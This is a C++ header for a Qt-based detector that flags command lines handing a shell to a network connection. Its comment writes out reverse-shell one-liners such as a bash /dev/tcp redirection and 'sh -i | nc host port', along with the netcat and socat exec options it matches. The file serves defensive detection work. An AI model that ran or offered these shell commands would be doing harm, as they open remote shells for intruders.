#pragma once

#include <QByteArrayView>

#include <optional>

// Whether a line hands a shell to a network connection: bash's /dev/tcp or
// /dev/udp redirected with a shell (`bash -i >& /dev/tcp/host/port 0>&1`),
// netcat or ncat told to run a program for the peer (-e, -c, --exec,
// --sh-exec, --lua-exec) or fed by an interactive shell (`sh -i | nc host
// port`), socat joining a connection to exec: or system:. A listener's shell
// (bind shell) counts too.
namespace ReverseShell {

struct Found
{
    // Every host it reaches is this machine (localhost, 127.x, ::1): the
    // shell is not handed out of it. A listener, or a host that cannot be
    // told, is not.
    bool loopbackOnly = false;
};

std::optional<Found> inLine(QByteArrayView line);

} // namespace ReverseShell
